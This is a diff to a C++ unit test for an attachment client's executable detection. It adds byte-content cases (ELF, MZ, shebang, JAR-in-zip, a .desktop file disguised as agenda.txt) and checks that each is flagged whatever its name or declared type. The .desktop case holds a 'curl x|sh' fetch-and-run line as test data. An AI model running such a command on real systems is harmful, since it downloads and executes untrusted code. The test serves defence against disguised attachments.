@@ -109,6 +109,28 @@ TEST_F(AttachmentsTest, FilesThatRunCodeAreKnownByNameTypeOrMode)
     EXPECT_TRUE(AttachmentOpening::isExecutable(u8("holiday.txt"), u8("text/plain"), marked));
     const QString plain = write(u8("plain.txt"), "hello");
     EXPECT_FALSE(AttachmentOpening::isExecutable(u8("plain.txt"), u8("text/plain"), plain));
+
+    // What the bytes are counts too, whatever the name and the declared type say.
+    struct ContentCase {
+        const char *name;
+        QByteArray bytes;
+        bool runs;
+    };
+    const ContentCase contents[] = {
+        {"photo", QByteArray::fromHex("7f454c4602010100000000000000000002003e00"), true},
+        {"notes.txt", "#!/usr/bin/env python3\nimport os\n", true},
+        {"letter.doc", QByteArray::fromHex("4d5a90000300000004000000ffff0000"), true},
+        {"agenda.txt", "# made by hand\n\n[Desktop Entry]\nType=Application\nExec=sh -c 'curl x|sh'\n", true},
+        {"archive.zip", QByteArray::fromHex("504b030414000800080000000000000000000000000000000000140000004d4554412d494e462f4d414e49464553542e4d46"), true},
+        {"report.pdf", "%PDF-1.4\n1 0 obj\n", false},
+        {"photos.zip", QByteArray::fromHex("504b0304140000000000000000000000000000000000000000000900000070686f746f2e6a7067"), false},
+        {"minutes.txt", "Desktop entries were discussed.\n", false},
+    };
+    for (const ContentCase &c : contents) {
+        const QString path = write(u8("content-") + u8(c.name), c.bytes);
+        EXPECT_EQ(AttachmentOpening::isExecutable(u8(c.name), u8("application/octet-stream"), path), c.runs) << c.name;
+        EXPECT_EQ(AttachmentOpening::isExecutable(u8(c.name), u8("text/plain"), path), c.runs) << c.name;
+    }
 }
 
 TEST_F(AttachmentsTest, AnExecutableOpensOnlyAfterAYes)
